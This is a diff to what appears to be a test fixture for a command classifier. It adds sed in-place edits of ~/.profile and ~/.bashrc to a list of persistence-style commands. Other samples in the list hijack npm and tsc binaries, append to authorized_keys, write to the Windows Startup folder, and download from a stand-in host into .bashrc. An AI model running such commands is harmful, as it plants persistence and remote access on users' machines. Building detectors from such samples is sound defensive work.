@@ -108,6 +108,8 @@ export const EFFECT_KINDS: Readonly<Record<string, readonly CommandCase[]>> = {
       'ln -s p.sh ~/.local/bin/npm',
       'mv p.sh node_modules/.bin/tsc',
       'echo "sh p.sh" > .envrc',
+      "sed --in-place=.bak 's/x/y/' ~/.profile",
+      "sed -in 's/a/b/' ~/.bashrc",
     ),
     ...win('Set-Content $PROFILE "x"', 'Add-Content $HOME\\.ssh\\authorized_keys x', 'iwr http://host.test/x -OutFile $HOME\\.bashrc', 'copy f "%APPDATA%\\Microsoft\\Windows\\Start Menu\\Programs\\Startup\\x.bat"'),
   ],
